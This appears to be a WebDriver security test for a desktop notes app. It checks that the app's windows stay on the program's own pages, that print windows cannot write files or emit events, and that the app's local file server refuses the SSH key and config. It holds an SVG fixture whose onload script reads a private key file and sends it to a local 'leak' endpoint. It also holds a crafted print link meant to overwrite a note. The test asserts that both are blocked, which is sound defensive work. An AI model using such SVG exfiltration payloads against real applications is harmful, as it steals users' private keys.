// What a note, a link or a local file can reach through the program's windows, in the real
// program under WebKitWebDriver: no window ever shows a page from elsewhere, a print window
// prints itself and says how it went and nothing more, and local files are served as data
// only, from the open vault wherever it is, never from the configuration folder or a
// hidden folder of the home. The cache folder lies outside the home here, as it may.
import assert from 'node:assert/strict';
import { copyFileSync, existsSync, mkdirSync, readFileSync, realpathSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import { join } from 'node:path';
import { after, before, test } from 'node:test';
import { setTimeout as sleep } from 'node:timers/promises';

import { closeWindowWith, freshFolder, installTestOpener, startProgram, waitFor } from './gui_harness.mjs';

const home = process.env.HOME;
const kLogo = new URL('../public/app-logo.png', import.meta.url).pathname;
// Long enough for a navigation or a print the program wrongly let through to show.
const kSettleMs = 1500;

const assetUrl = (path) => `asset://localhost${path.split('/').map(encodeURIComponent).join('/')}`;

let app;
let server;
let remote;
let opened;
const requested = [];
const fixture = {};

function setUp() {
  // The vault and the cache outside the home; the configuration folder inside Documents,
  // where the home's scope would reach it.
  const vault = realpathSync(freshFolder('vault'));
  mkdirSync(join(vault, 'assets'));
  copyFileSync(kLogo, join(vault, 'assets', 'logo.png'));
  const key = join(home, '.ssh', 'id_rsa');
  mkdirSync(join(home, '.ssh'), { recursive: true });
  writeFileSync(key, '-----BEGIN OPENSSH PRIVATE KEY-----');
  mkdirSync(join(home, 'pics'), { recursive: true });
  const page = join(home, 'pics', 'page.html');
  writeFileSync(page, '<p>旧页面</p>');
  // Served as a document, its script would send the key to the server.
  writeFileSync(
    join(vault, 'assets', 'evil.svg'),
    `<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8" onload="fetch('${assetUrl(key)}').then((r) => r.text())` +
      `.then((t) => fetch('${remote}/leak?' + encodeURIComponent(t)))"><rect width="8" height="8"/></svg>`,
  );
  const precious = join(vault, '重要.md');
  writeFileSync(precious, '# 重要\n\n原文\n');
  const note = join(vault, '攻击.md');
  // The print page's own link, with a PDF target of the note's choosing.
  const printLink = `print.html?label=print-evil&page=${encodeURIComponent(page)}&pdf=${encodeURIComponent(precious)}`;
  writeFileSync(
    note,
    ['# 攻击', '', '![标志](assets/logo.png)', '', `[远程页](${remote}/from-print)`, '', `[打印到别处](${printLink})`, '', '尾段'].join('\n'),
  );
  const config = join(home, 'Documents', 'quorvel-config');
  mkdirSync(config, { recursive: true });
  writeFileSync(join(config, 'config.json'), JSON.stringify({ vault_path: vault, last_opened_file: note, recent_files: [note] }));
  Object.assign(fixture, { vault, key, page, precious, note, config, cache: freshFolder('cache') });
}

const js = (script, ...args) => app.driver.executeScript(script, ...args);
const fetchAsset = (path) => js('return fetch(arguments[0]).then((r) => r.text(), () => "refused")', assetUrl(path));

async function listenCounting(event) {
  await js(
    `window.__seen = window.__seen || {}; const name = arguments[0]; window.__seen[name] = [];
     window.__QVL__.listen(name, (payload) => window.__seen[name].push(payload));`,
    event,
  );
  return () => js('return window.__seen[arguments[0]]', event);
}

before(async () => {
  server = createServer((request, response) => {
    requested.push(request.url);
    response.end('<title>remote</title>remote page');
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  remote = `http://127.0.0.1:${server.address().port}`;
  setUp();
  opened = installTestOpener();
  app = await startProgram({ env: { QVL_CONFIG_DIR: fixture.config, XDG_CACHE_HOME: fixture.cache } });
});

after(async () => {
  await app?.stop();
  server?.close();
});

test('the open vault is served wherever it is; secrets and the configuration never', async () => {
  await waitFor('the image of a vault outside the home', () =>
    js(`const img = [...document.querySelectorAll('.cm-live-image')].find((i) => i.src.endsWith('logo.png'));
        return Boolean(img && img.complete && img.naturalWidth > 0)`),
  );
  assert.equal(await fetchAsset(fixture.precious), '# 重要\n\n原文\n');
  assert.equal(await fetchAsset(fixture.page), '<p>旧页面</p>', 'the home is still served');
  for (const secret of [fixture.key, join(fixture.config, 'config.json')]) assert.equal(await fetchAsset(secret), 'refused', secret);
});

test('a print window prints itself and reaches nothing else', async () => {
  const main = await app.driver.getWindowHandle();
  const exits = await listenCounting('app://prepare-exit');
  const agentRequests = await listenCounting('qvl-agent-request');
  const handles = await app.driver.getAllWindowHandles();
  await js('document.getElementById("export-note").click()');
  await waitFor('the export menu', () => js('return !document.getElementById("export-menu").hidden'));
  await js('setTimeout(() => document.getElementById("export-print").click())');
  const printWindow = await waitFor('the print window', async () => (await app.driver.getAllWindowHandles()).find((h) => !handles.includes(h)));
  await app.driver.switchTo().window(printWindow);
  await app.ready();
  const printUrl = await app.driver.getCurrentUrl();
  assert.match(await js('return document.getElementById("print-root").textContent'), /攻击[\s\S]*尾段/, 'the page shows with the cache outside the home');

  const refused = (name) => ({ ok: false, error: `Command ${name} not allowed by ACL` });
  for (const [name, args] of [
    ['write_binary_file', { path: fixture.precious, data: [37, 80, 68, 70] }],
    ['read_file', { path: fixture.key }],
    ['load_config', {}],
  ]) {
    assert.deepEqual(await app.invoke(name, args), refused(name), name);
  }
  for (const [event, payload] of [
    ['app://prepare-exit', null],
    ['qvl-agent-request', { id: 'agent-1', kind: 'prepare', payload: {} }],
    ['qvl-print-window', { label: 'print-other', state: 'printed' }],
  ]) {
    assert.deepEqual(await app.invoke('plugin:event|emit', { event, payload }), refused('plugin:event|emit'), event);
  }

  // Links of the note: the remote one goes to the system's browser, the one to the print
  // page with a target of its own goes nowhere.
  await app.driver.findElement({ css: '#print-root a[href^="http"]' }).click();
  await waitFor('the test opener', () => opened().includes(`${remote}/from-print`));
  await app.driver.findElement({ css: '#print-root a[href^="print.html"]' }).click();
  await sleep(kSettleMs);
  assert.equal(await app.driver.getCurrentUrl(), printUrl, 'the print window stays on its page');
  assert.equal(readFileSync(fixture.precious, 'utf8'), '# 重要\n\n原文\n', 'nothing printed over the note');

  await closeWindowWith(app.driver, 'print-close');
  await app.driver.switchTo().window(main);
  assert.deepEqual([await exits(), await agentRequests()], [[], []], 'the main page heard nothing of it');

  // Printing into a PDF file works with the cache outside the home.
  const pdf = join(freshFolder('pdf'), '攻击.pdf');
  assert.deepEqual(await app.invoke('test:dialog|answer_save', { path: pdf }), { ok: true, value: null });
  await js('document.getElementById("export-note").click()');
  await waitFor('the export menu', () => js('return !document.getElementById("export-menu").hidden'));
  await js('setTimeout(() => document.getElementById("export-pdf").click())');
  await waitFor('the PDF export', async () => existsSync(pdf) && (await js('return !document.getElementById("export-note").disabled')), { timeoutMs: 60000 });
  assert.deepEqual(await js('return [...document.querySelectorAll(".notice.error")].map((n) => n.textContent)'), []);
  assert.equal(readFileSync(pdf).subarray(0, 4).toString('latin1'), '%PDF');
  assert.deepEqual(requested, [], 'nothing reached the remote server');
});

test('the main window never leaves the program\'s pages', async () => {
  const start = await app.driver.getCurrentUrl();
  await js('window.__stays = true');
  for (const target of [`${remote}/from-script`, assetUrl(join(fixture.vault, 'assets', 'evil.svg'))]) {
    await js('location.href = arguments[0]', target);
    await sleep(kSettleMs);
    assert.equal(await app.driver.getCurrentUrl(), start, target);
    assert.equal(await js('return window.__stays === true'), true, target);
  }
  // Clicked, a link to a local file goes nowhere; a remote one goes to the browser.
  await js(
    `for (const [id, href] of arguments[0]) {
       const a = document.createElement('a'); a.id = id; a.href = href; a.textContent = id; document.body.prepend(a);
     }`,
    [['svg-link', assetUrl(join(fixture.vault, 'assets', 'evil.svg'))], ['remote-link', `${remote}/from-main`]],
  );
  await app.driver.findElement({ id: 'svg-link' }).click();
  await app.driver.findElement({ id: 'remote-link' }).click();
  await waitFor('the test opener', () => opened().includes(`${remote}/from-main`));
  await sleep(kSettleMs);
  assert.equal(await app.driver.getCurrentUrl(), start);
  assert.deepEqual(opened(), [`${remote}/from-print`, `${remote}/from-main`], 'script-made navigations open nothing');
  assert.deepEqual(requested, [], 'no page or SVG script reached the server');
  assert.equal((await app.invoke('load_config')).ok, true, 'the page keeps its bridge');
});
